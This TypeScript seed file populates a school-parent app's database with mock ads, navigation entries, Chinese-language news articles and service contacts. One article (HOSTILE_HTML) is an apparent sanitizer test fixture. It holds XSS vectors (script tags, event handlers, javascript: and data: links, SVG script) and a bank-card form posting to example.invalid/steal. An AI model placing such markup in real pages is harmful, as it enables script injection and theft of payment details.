import type Database from 'better-sqlite3';
import { formatTime } from '../time';

const HOUR = 3600 * 1000;
const HOME = '/assets/home';
const NEWS = '/assets/news';

interface ArticleSeed {
  id?: number;
  kind: number;
  cid?: number;
  title: string;
  keyword: string;
  description: string;
  /** Cover number under the news folder; 0 means no cover. */
  cover?: number;
  content?: string;
  good?: boolean;
}

const paragraphs = (...lines: string[]) => lines.map((line) => `<p>${line}</p>`).join('');
const picture = (n: number, alt: string) => `<p><img src="${NEWS}/pic-${n}.png" alt="${alt}" width="690" height="388"></p>`;

function articleHtml(a: ArticleSeed, n: number): string {
  return (
    paragraphs(a.description) +
    picture((n % 3) + 1, a.keyword) +
    paragraphs(
      '学校将持续关注家长和孩子们的反馈，不断优化相关安排。家长如有疑问，可通过“我的—联系客服”与我们取得联系。',
      `了解更多内容，请查看<a href="/packageA/news/index?type=${a.kind}">同类资讯</a>，或访问<a href="https://www.moe.gov.cn/">教育部官方网站</a>。`,
    )
  );
}

/** Editors' article that carries every kind of markup a pasted document can smuggle in. */
const HOSTILE_HTML =
  '<p>近期有家长反映收到冒充学校的“缴费通知”，请认准学校官方渠道，切勿点击陌生链接。</p>' +
  '<script>window.__hostile = "script";</script>' +
  `<p><img src="${NEWS}/pic-2.png" onerror="window.__hostile='onerror'" onload="window.__hostile='onload'" alt="示例"></p>` +
  '<p><a href="javascript:window.__hostile=\'link\'">点击领取补贴</a></p>' +
  '<p><a href="data:text/html,<script>parent.__hostile=1</script>">查看通知原文</a></p>' +
  '<p onclick="window.__hostile=\'click\'">如遇可疑信息，请第一时间联系班主任核实。</p>' +
  '<iframe src="https://example.invalid/phish"></iframe>' +
  '<form action="https://example.invalid/steal"><input name="card" placeholder="银行卡号"><button>提交</button></form>' +
  '<svg><script>window.__hostile="svg"</script></svg>' +
  '<p>官方指引请见<a href="https://www.12377.cn/">中国互联网违法和不良信息举报中心</a>。</p>';

const EDUCATION: Array<[string, string]> = [
  ['“双减”一年间：作业少了，孩子的时间去哪了', '课后服务丰富多彩，家长如何陪孩子安排好自主时间？'],
  ['家校共育：如何和孩子聊聊在学校的一天', '与其问“今天考得怎么样”，不如问“今天有什么有趣的事”。'],
  ['阅读习惯从每天二十分钟开始', '固定时间、固定地点、家长陪读，是养成阅读习惯的三个要点。'],
  ['小学生书写姿势的五个常见误区', '握笔过低、身体前倾、本子歪斜……这些问题早纠正早受益。'],
  ['数学思维不是刷题刷出来的', '生活中的买菜找零、看钟表，都是培养数感的好机会。'],
  ['孩子写作业拖拉？试试番茄时间法', '二十五分钟专注加五分钟休息，让孩子学会管理时间。'],
  ['如何看待孩子的第一次考试失利', '接纳情绪、分析原因、制定小目标，帮助孩子走出低谷。'],
  ['英语启蒙：磨耳朵真的有用吗', '输入先于输出，持续的听力积累是语言学习的基础。'],
  ['家庭劳动清单：不同年级孩子能做什么', '从整理书包到做一顿早餐，劳动教育可以从家里开始。'],
  ['寒假作业怎么安排才不“前松后紧”', '把任务拆分到每一天，留出复习和玩耍的时间。'],
  ['学校开展“书香校园”读书月活动', '全校师生共读经典，班级图书角每周更新书目。'],
  ['科学课走进生活：种一盆豆芽的观察日记', '三年级同学用一周时间记录豆芽的生长变化。'],
  ['期中家长会：老师想对家长说的几句话', '关注过程胜过关注分数，鼓励胜过批评。'],
  ['作文不会写？从写好一件小事开始', '把看到的、听到的、想到的写清楚，就是一篇好作文。'],
  ['错题本的正确打开方式', '错题不是抄一遍就完事，关键在于找到错因并定期回顾。'],
  ['电子产品使用约定：和孩子一起制定规则', '约定时长、场景和奖惩，让孩子参与规则的制定。'],
  ['学校举办第十届校园科技节', '机器人、航模、创意发明，同学们的作品令人眼前一亮。'],
  ['如何帮助一年级新生适应小学生活', '作息调整、物品整理和交朋友，是入学适应的三件大事。'],
  ['古诗词背诵的三个小妙招', '理解意境、画出画面、配上节奏，背诗不再枯燥。'],
  ['课堂专注力训练游戏推荐', '舒尔特方格、听指令做动作，在游戏中提升注意力。'],
  ['家长如何检查孩子的作业', '检查态度和习惯比检查对错更重要。'],
  ['班级家委会工作交流会顺利召开', '各班家委会代表分享了本学期的家校合作经验。'],
  ['学期末复习计划表模板分享', '按学科、按单元列出复习重点，孩子复习更有方向。'],
];
const HEALTH: Array<[string, string]> = [
  ['春季流感高发，孩子如何做好防护', '勤洗手、常通风、规律作息，必要时及时就医。'],
  ['近视防控：每天户外活动两小时', '充足的户外光照是预防近视最经济有效的方法。'],
  ['学生午餐营养搭配指南', '主食、蛋白质、蔬菜水果合理搭配，少油少盐。'],
  ['睡眠不足会影响孩子长高吗', '小学生每天应保证十小时睡眠，生长激素在深睡眠时分泌最多。'],
  ['书包太重？教孩子正确背书包', '双肩背、调整背带高度，书包重量不超过体重的十分之一。'],
  ['运动前热身不能少', '跳绳、跑步前做好关节活动，避免运动损伤。'],
  ['孩子情绪低落时，家长可以这样做', '倾听、陪伴和共情，比讲道理更有效。'],
  ['夏季防溺水安全提醒', '不私自下水、不擅自与他人结伴游泳，家长要做好监护。'],
  ['正确的刷牙方法你教对了吗', '巴氏刷牙法，每次两分钟，早晚各一次。'],
  ['学校开展心理健康教育周活动', '心理老师走进课堂，教同学们认识和管理情绪。'],
];
const POLICY: Array<[string, string]> = [
  ['关于做好2025年春季学期开学工作的通知', '各校按时开学，做好开学前安全检查和教学准备。'],
  ['义务教育阶段课后服务实施办法解读', '课后服务坚持家长自愿原则，每天不少于两小时。'],
  ['关于进一步减轻义务教育阶段学生作业负担的意见', '一、二年级不布置书面家庭作业，三至六年级书面作业平均完成时间不超过60分钟。'],
  ['中小学生校外培训相关规定问答', '学科类培训机构不得占用国家法定节假日、休息日及寒暑假组织培训。'],
  ['2025年小学新生入学报名须知', '报名时间、所需材料及网上报名流程一览。'],
  ['关于加强中小学生手机管理工作的通知', '学生手机原则上不得带入校园，确有需要的须经家长书面申请。'],
  ['校园食品安全管理规定', '学校食堂实行陪餐制度，家长代表可参与监督。'],
  ['学生体质健康标准测试安排', '测试项目包括身高体重、肺活量、50米跑、坐位体前屈等。'],
  ['关于规范学生作业管理的若干要求', '教师要精选作业内容，不得布置惩罚性作业。'],
];
const EXAM: Array<[string, string]> = [
  ['小升初复习：语文阅读理解答题技巧', '先读题目再读文章，带着问题找答案。'],
  ['六年级数学易错题型汇总', '分数应用题、比例问题、图形面积是失分重灾区。'],
  ['考前一周，家长能做的三件事', '稳定作息、清淡饮食、少提分数。'],
  ['英语单词记忆的科学方法', '利用遗忘曲线安排复习，效果事半功倍。'],
];
const TRIPS: Array<[string, string]> = [
  ['走进西湖博物馆：一次生动的历史课', '四年级同学在讲解员带领下了解杭州的千年历史。'],
  ['研学旅行安全须知', '出行前确认行程、保险和紧急联系人，途中听从带队老师安排。'],
];
const HELP: Array<[string, string]> = [
  ['如何绑定孩子的班级', '在“我的”页面点击头像进入资料页，按提示输入班级邀请码即可。'],
  ['忘记密码怎么办', '在登录页点击“忘记密码”，通过手机验证码即可重新设置密码。'],
  ['如何修改个人资料', '进入“我的—修改个人资料”，可修改昵称、头像和与孩子的关系。'],
  ['收不到验证码怎么办', '请确认手机号码正确、信号良好，并检查是否被手机安全软件拦截。'],
  ['如何报名参加学校活动', '在“活动”页选择活动，点击“立即报名”并按要求填写表单。'],
  ['商城订单如何申请退款', '进入“订单详情”，点击“申请退款”并选择原因，客服将在一个工作日内处理。'],
];
const KIND_EXTRAS: Array<[number, string, string]> = [
  [1, '描写春天的好词好句积累', '春风拂面、万物复苏、桃红柳绿……让孩子的作文更生动。'],
  [1, '形容人物品质的成语合集', '坚持不懈、助人为乐、实事求是，每个成语都配有例句。'],
  [1, '名人名言摘抄：关于读书', '“书犹药也，善读之可以医愚。”——刘向'],
  [3, '老师如何在平台布置分层作业', '在教师端选择学生分组，可为不同小组布置不同难度的作业。'],
  [3, '如何查看班级作业完成情况', '作业详情页可按学生查看提交时间和批改结果。'],
  [6, '第三届“悦读之星”评选活动开始啦', '上传孩子的读书视频或读后感，即可参与评选。'],
];

function buildArticles(): ArticleSeed[] {
  const list: ArticleSeed[] = [];
  const add = (rows: Array<[string, string]>, kind: (i: number) => number, cid: number | undefined, keyword: string) =>
    rows.forEach(([title, description], i) =>
      list.push({ kind: kind(i), cid, title, description, keyword, cover: (list.length % 8) + 1, good: i % 4 === 0 }),
    );
  add(EDUCATION, (i) => [0, 4, 5][i % 3], 8, '教育');
  add(HEALTH, () => 8, 9, '健康');
  add(POLICY, () => 7, 10, '政策');
  add(EXAM, (i) => (i % 2 ? 3 : 2), 11, '备考');
  add(TRIPS, () => 6, 12, '研学');
  add(HELP, () => 9, undefined, '帮助');
  for (const [kind, title, description] of KIND_EXTRAS) list.push({ kind, title, description, keyword: '学习', cover: 0 });
  // Articles that the app's built-in entries and banner point at.
  list.push(
    {
      id: 22,
      kind: 6,
      title: '关于开展2025年春季学生阅读活动的通知',
      keyword: '活动公文',
      cover: 0,
      description: '各班级组织学生参加春季阅读活动，活动时间为3月至5月。',
    },
    {
      id: 23,
      kind: 9,
      title: '家长端操作指引',
      keyword: '操作指引',
      cover: 4,
      description: '从登录、绑定班级到报名活动、查看作业，一文读懂家长端的使用方法。',
    },
    {
      id: 25,
      kind: 0,
      cid: 8,
      title: '家长点评：孩子爱上阅读的那一刻',
      keyword: '点评',
      cover: 2,
      description: '三位家长分享了陪伴孩子阅读的故事。',
    },
    {
      id: 27,
      kind: 0,
      title: '开学第一课：安全教育进校园',
      keyword: '安全',
      cover: 5,
      description: '消防、交通、防溺水，安全知识要牢记。',
    },
    {
      id: 34,
      kind: 0,
      title: '学校图书馆新书上架',
      keyword: '阅读',
      cover: 6,
      description: '本学期新增图书一千二百册，欢迎同学们借阅。',
    },
    {
      id: 40,
      kind: 0,
      cid: 8,
      title: '警惕冒充学校的缴费诈骗',
      keyword: '安全提醒',
      cover: 7,
      description: '请认准学校官方渠道，切勿点击陌生链接。',
      content: HOSTILE_HTML,
    },
  );
  return list;
}

const ADS = [
  {
    category: 1,
    title: '首页-点评',
    image_url: `${HOME}/banner-1.png`,
    jump_url: '/packageA/news/detail/index?id=25',
    path: '/packageA/news/detail/index',
    param: 'id=25',
  },
  {
    category: 1,
    title: '春季阅读活动',
    image_url: `${HOME}/banner-2.png`,
    jump_url: '/packageA/customPage/index?id=1',
    path: '/packageA/customPage/index',
    param: 'id=1',
  },
  {
    category: 1,
    title: '最新活动',
    image_url: `${HOME}/banner-3.png`,
    jump_url: '/pages/activity/index',
    path: '/pages/activity/index',
    param: '',
  },
  {
    category: 7,
    title: '帮助中心',
    image_url: `${HOME}/strip-1.png`,
    jump_url: '',
    path: '/packageA/news/index?type=9',
    param: 'type=9',
  },
  {
    category: 7,
    title: '精品作文',
    image_url: `${HOME}/strip-2.png`,
    jump_url: '',
    path: '/packageA/news/index?type=4',
    param: 'type=4',
  },
];

const NAVS = [
  { name: '最新活动', icon: 'nav-1', path: '/pages/activity/index' },
  { name: '获奖展评', icon: 'nav-2', path: '/packageB/sondaiReadActivityRank/home/index' },
  { name: '活动公文', icon: 'nav-3', path: '/packageA/news/detail/index?id=22', param: 'id=22' },
  { name: '操作指引', icon: 'nav-4', path: '/packageA/news/detail/index?id=23', param: 'id=23' },
  { name: '今日热点', icon: 'nav-5', path: '/packageA/news/index?type=0', param: 'type=0' },
  // The mall's own page (orders, cart, addresses), which the tabs do not reach.
  { name: '我的商城', icon: 'nav-mall-my', path: '/pointShop/my/index' },
  { name: '图书商城', icon: 'nav-7', path: '/pages/book/index' },
  { name: '错题本', icon: 'nav-8', path: '', tag: '即将上线' },
];

const RICH_PAGES = [
  {
    id: 1,
    title: '春季阅读计划',
    is_show_title: 1,
    header_background: '#2f80ed',
    header_color: '#ffffff',
    video_url: `${HOME}/reading-intro.webm`,
    content:
      '<h3 style="color:#ffffff;text-align:center">春季阅读计划 · 3月—5月</h3>' +
      '<p style="color:#ffffff;text-align:center">每天阅读二十分钟，和孩子一起读完三本好书</p>' +
      '<p style="height:120px"></p>' +
      `<p><img src="${NEWS}/pic-1.png" alt="阅读计划"></p>` +
      '<p>报名后，孩子每周可在平台提交一篇读书笔记，老师将挑选优秀作品在班级展示。</p>',
    is_float_header: 1,
    is_show_bottom_btn: 1,
    bottom_btn_text: '了解详情',
    bottom_btn_background: '#2f80ed',
    bottom_btn_color: '#ffffff',
    bottom_btn_path: 'https://www.kelvro.cn/reading/spring',
  },
  { id: 2 },
  {
    id: 3,
    title: '校园活动',
    is_show_title: 0,
    content: `<p><img src="${NEWS}/pic-3.png" alt="校园活动"></p><p>本周学校活动已开放报名，欢迎家长带孩子参加。</p>`,
    is_show_bottom_btn: 1,
    bottom_btn_text: '去报名',
    bottom_btn_path: '/pages/activity/index',
  },
];

/** Home advertisements and icons, news in every kind and category, composed pages and service contacts. */
export function seedContent(db: Database.Database, now: number): void {
  const insertAd = db.prepare(
    'INSERT INTO content_ads (category, title, image_url, jump_url, path, param, sort) VALUES (@category, @title, @image_url, @jump_url, @path, @param, @sort)',
  );
  ADS.forEach((ad, sort) => insertAd.run({ ...ad, sort }));

  const insertNav = db.prepare(
    'INSERT INTO content_navs (type, tag, param, is_need_login, icon, name, path, sort) VALUES (1, ?, ?, 0, ?, ?, ?, ?)',
  );
  NAVS.forEach((nav, sort) => insertNav.run(nav.tag ?? '', nav.param ?? '', `${HOME}/${nav.icon}.png`, nav.name, nav.path, sort));

  const insertCategory = db.prepare('INSERT INTO news_categories (id, type, name, sort) VALUES (?, 7, ?, ?)');
  [
    [8, '教育'],
    [9, '健康'],
    [10, '政策'],
    [11, '备考'],
    [12, '研学'],
  ].forEach(([id, name], sort) => insertCategory.run(id, name, sort));

  const insertNews = db.prepare(`
    INSERT INTO news (id, kind, cid, title, description, keyword, content, image, read_nums, is_good, create_time)
    VALUES (@id, @kind, @cid, @title, @description, @keyword, @content, @image, @read_nums, @is_good, @create_time)`);
  let nextId = 100;
  buildArticles().forEach((a, n) => {
    insertNews.run({
      id: a.id ?? nextId++,
      kind: a.kind,
      cid: a.cid ?? null,
      title: a.title,
      description: a.description,
      keyword: a.keyword,
      content: a.content ?? articleHtml(a, n),
      image: a.cover ? `${NEWS}/cover-${a.cover}.png` : '',
      read_nums: 120 + ((n * 337) % 4800),
      is_good: a.good ? 1 : 0,
      create_time: formatTime(now - (n + 1) * 9 * HOUR),
    });
  });

  const columns = [
    'id',
    'title',
    'is_show_title',
    'header_background',
    'header_color',
    'video_url',
    'content',
    'is_float_header',
    'is_show_bottom_btn',
    'bottom_btn_text',
    'bottom_btn_background',
    'bottom_btn_color',
    'bottom_btn_path',
  ];
  const insertPage = db.prepare(
    `INSERT INTO rich_pages (${columns.join(', ')}) VALUES (${columns.map((c) => `@${c}`).join(', ')})`,
  );
  for (const page of RICH_PAGES) {
    const row: Record<string, unknown> = Object.fromEntries(columns.map((c) => [c, null]));
    insertPage.run({ ...row, ...page });
  }

  const insertContact = db.prepare('INSERT INTO service_contacts (key, value) VALUES (?, ?)');
  insertContact.run('KF_WECHAT_ID', 'kelvro_kf01,kelvro_kf02');
  insertContact.run('INVEST_KF_TEL', '400-826-5100,0571-88012345');
  insertContact.run('KF_WECHAT_QRCODE', `${HOME}/kf-qrcode-1.png,${HOME}/kf-qrcode-2.png`);
}
